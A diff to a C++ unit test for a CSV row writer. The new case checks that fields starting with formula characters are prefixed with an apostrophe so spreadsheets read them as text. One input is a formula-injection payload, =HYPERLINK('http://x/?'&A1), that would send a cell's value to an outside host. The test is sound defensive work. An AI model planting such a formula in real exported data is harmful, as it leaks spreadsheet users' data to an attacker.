@@ -22,7 +22,10 @@ TEST(CsvRowTest, QuotesOnlyWhatNeedsIt) {
       {{"x,y"}, "\"x,y\"\r\n"},
       {{"say \"hi\""}, "\"say \"\"hi\"\"\"\r\n"},
       {{"two\nlines", "cr\r"}, "\"two\nlines\",\"cr\r\"\r\n"},
-      {{"=1+2"}, "=1+2\r\n"},  // fields go as they are
+      // What a spreadsheet would run is text.
+      {{"=HYPERLINK(\"http://x/?\"&A1)", "+1", "-1", "@SUM(A1)", "\tx", "\rx", "a=b", "'q"},
+       "\"'=HYPERLINK(\"\"http://x/"
+       "?\"\"&A1)\",\"'+1\",\"'-1\",\"'@SUM(A1)\",\"'\tx\",\"'\rx\",a=b,'q\r\n"},
       {{"bad \xff byte", "caf\xc3\xa9"}, "bad \xef\xbf\xbd byte,caf\xc3\xa9\r\n"},
   };
   for (const auto& c : cases) EXPECT_EQ(CsvRow(c.fields), c.row);
